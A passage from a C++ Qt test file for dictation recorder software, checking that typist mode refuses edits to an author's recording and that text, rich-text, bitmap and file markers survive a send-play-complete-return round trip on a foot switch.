    QVERIFY(!m_recorder->audioLockedReason().isEmpty());

    QStringList said;
    // Messages are collected until the scope guard disconnects the handler at return.
    const QMetaObject::Connection listening =
        connect(m_recorder.get(), &Recorder::message, this, [&](const QString &text) { said << text; });
    const auto stopListening = qScopeGuard([&] { disconnect(listening); });
    // Five direct requests here and four button functions below: each must be refused with one
    // message, nine in all.
    QVERIFY(!m_recorder->startRecording(true));
    QVERIFY(!m_recorder->undo());
    QVERIFY(!m_recorder->redo());
    m_recorder->cycleMode();
    m_recorder->setMode(RecordMode::Insert);
    // The functions as a button assigned them performs them.
    for (const qint16 function : { qint16(BS_RECORD), qint16(BS_UNDO), qint16(BS_REDO), qint16(BS_INSERT) })
        m_host->performFunction(function, ButtonOptions {}, QStringLiteral("SpeechmikeF1"));
    QCOMPARE(said.size(), 9);
    for (const QString &text : said)
        QVERIFY2(text.contains(QLatin1String("a typist cannot change the author's recording")), qPrintable(text));

    QCOMPARE(m_recorder->state(), Transport::Stopped);
    // The mode requests left the mode as it was.
    QCOMPARE(m_recorder->mode(), RecordMode::Overwrite);
    m_recorder->closeFile();
    // Reopened, length and undo and redo counts are unchanged, so nothing was written to the file.
    QVERIFY(m_recorder->openFile(path));
    const RecorderStatus after = m_recorder->status();
    QCOMPARE(after.lengthMs, before.lengthMs);
    QCOMPARE(after.undoCount, before.undoCount);
    QCOMPARE(after.redoCount, before.redoCount);
}

void TestTypist::roundTripOnTheFootSwitch()
{
    // The author's side: a dictation with a marker of every kind, sent.
    const QString draft = folder(QStringLiteral("dictations/letter.mkf"));
    // Made as a sent file, then set back to draft so the author's recorder can send it itself.
    QVERIFY(makeSentFile(draft, 3, {}).isEmpty());
    {
        cMKFDriver d;
        QVERIFY(d.MKF_OpenFile(draft));
        SetStatus(d.GetPrivateKey(), StatusDraft);
        QVERIFY(d.MKF_SaveFile());
        d.MKF_CloseFile();
    }
    const QString attachmentPath = folder(QStringLiteral("Ward notes.txt"));
    QFile attachment(attachmentPath);
    QVERIFY(attachment.open(QIODevice::WriteOnly));
    attachment.write("Bed 4: check the dose.\n");
    attachment.close();
    // The capture is encoded as BMP into memory for the bitmap marker.
    QByteArray bmp;
    QBuffer bmpBuffer(&bmp);
    QVERIFY(capture().save(&bmpBuffer, "BMP"));
    {
        // A second recorder, not in typist mode, plays the author and is destroyed at the end of
        // this block.
        Recorder author;
        QVERIFY(author.openFile(draft));
        MarkerContent text;
        text.kind = MarkerContent::Kind::Text;
        text.text = QStringLiteral("Call the ward & ask for Dr Ng");
        MarkerContent rich;
        rich.kind = MarkerContent::Kind::RichText;
        rich.text = QStringLiteral("Dose: 5 mg");
        rich.data = QByteArrayLiteral("<p>Dose: <b>5 mg</b></p>");
        MarkerContent image;
        image.kind = MarkerContent::Kind::Bitmap;
        image.data = bmp;
        MarkerContent file;
        file.kind = MarkerContent::Kind::File;
        file.path = attachmentPath;
        // Each insert returns the new marker's key, empty on failure; the markers sit at 400,
        // 1000, 1600 and 2200 ms.
        QVERIFY(!author.insertMarker(text, 400).isEmpty());
        QVERIFY(!author.insertMarker(rich, 1000).isEmpty());
        QVERIFY(!author.insertMarker(image, 1600).isEmpty());
        QVERIFY(!author.insertMarker(file, 2200).isEmpty());
        // Sending moves the file into the outbox, where the typist's next file is taken from.
        QVERIFY(author.sendFile(false, false));
    }

    // The typist's side: the next sent file of the outbox, played on the
    // foot switch's play pedal.
    MarkerDelivery delivery(*m_recorder);
    // Attachments are written to a folder of this test's own.
    delivery.setAttachmentFolder(folder(QStringLiteral("attachments")));
    delivery.setOpenAttachments(true);
    OpenedFiles opened;
    QDesktopServices::setUrlHandler(QStringLiteral("file"), &opened, "open");
    const auto unsetHandler = qScopeGuard([] { QDesktopServices::unsetUrlHandler(QStringLiteral("file")); });
    QList<Delivered> seen;
    // The clipboard is read when the signal arrives, while it still holds this marker's contents;
    // it may hold no MIME data.
    connect(&delivery, &MarkerDelivery::delivered, this, [&](const QString &, const QString &line) {
        const QMimeData *mime = QGuiApplication::clipboard()->mimeData();
        seen.append({ line, mime ? mime->text() : QString(), mime && mime->hasHtml() ? mime->html() : QString(),
                      QGuiApplication::clipboard()->image() });
    });
    // The only waiting file in the outbox is the one the author just sent.
    QVERIFY(m_recorder->openNextFile());
    const QString sent = m_recorder->filePath();
    // The opened file is in the outbox, under a claimed name.
    QCOMPARE(QFileInfo(sent).absolutePath(), QFileInfo(folder(QStringLiteral("outbox"))).absoluteFilePath());
    QCOMPARE(freeName(sent), QStringLiteral("letter.mkf"));
    QFile::resize(m_speaker, 0);
    press(2, 0);
    QCOMPARE(m_recorder->state(), Transport::Playing);
    QTRY_COMPARE_WITH_TIMEOUT(m_recorder->state(), Transport::Stopped, 10000);
    press(3);

    // The four markers are delivered once each, in position order.
    QCOMPARE(seen.size(), 4);
    QCOMPARE(seen[0].text, QStringLiteral("Call the ward & ask for Dr Ng"));
    // The line gives the marker's position, 400 ms shown as "00:00.4".
    QVERIFY2(seen[0].line.contains(QLatin1String("00:00.4")), qPrintable(seen[0].line));
    QCOMPARE(seen[1].text, QStringLiteral("Dose: 5 mg"));
    QVERIFY2(seen[1].html.contains(QLatin1String("<b>5 mg</b>")), qPrintable(seen[1].html));
    // Sending made the bitmap a PNG: the pixels are the capture's own.
    QCOMPARE(seen[2].image.convertToFormat(QImage::Format_RGB32), capture());
    // The attachment is announced with its real type; the typist opens it.
    QVERIFY2(seen[3].line.contains(QLatin1String("\"Ward notes.txt\", plain text")), qPrintable(seen[3].line));
    // Reaching the file marker only announced it; it opens after the explicit request.
    QCOMPARE(opened.urls.size(), 0);
    QCOMPARE(delivery.lastAttachment().isEmpty(), false);
    delivery.openAttachment(delivery.lastAttachment());
    QCOMPARE(opened.urls.size(), 1);
    QCOMPARE(QFileInfo(opened.urls[0].toLocalFile()).fileName(), QStringLiteral("Ward notes.txt"));
    QCOMPARE(opened.contents[0], QByteArray("Bed 4: check the dose.\n"));
    QTest::qWait(200);
    // A cue sounded at each of the four markers.
    QCOMPARE(cuesPlayed(m_speaker).size(), size_t(4));

    // Complete with a note, then the fourth pedal sends it back.
    QVERIFY(m_recorder->completeFile(QStringLiteral("Typed; 2 pages")));
    // A press and release of the fourth pedal; after these the file must be closed and gone from
    // the outbox.
    press(8, 50);
    press(9, 100);
    QVERIFY(!m_recorder->isOpen());
    QVERIFY(!QFileInfo::exists(sent));
    cMKFDriver back;
    // It arrives in the return folder under its free name.
    QVERIFY(back.MKF_OpenFile(folder(QStringLiteral("returned/letter.mkf"))));
    QCOMPARE(back.MKF_GetPercentageComplete(), 100);
    QCOMPARE(back.MKF_GetStatus(), qint32(StatusCompleted));
    const QList<HistoryEntry> history = TypistHistory(back);
    QCOMPARE(history.size(), 1);
    QCOMPARE(history[0].name, QStringLiteral("Ann Typist"));
    QCOMPARE(history[0].text, QStringLiteral("Typed; 2 pages"));
    // The history date is stored in "yyyy-MM-dd hh:mm" form.
    QVERIFY(QDateTime::fromString(history[0].date, QStringLiteral("yyyy-MM-dd hh:mm")).isValid());
    QVERIFY(back.GetComments().contains(QStringLiteral("Typist History:\r\n") + history[0].date));
    // All four of the author's markers came back with the file.
    QCOMPARE(back.MkfGetNumMarkers(), qint16(4));
    back.MKF_CloseFile();
}

QTEST_MAIN(TestTypist)
#include "tst_typist.moc"
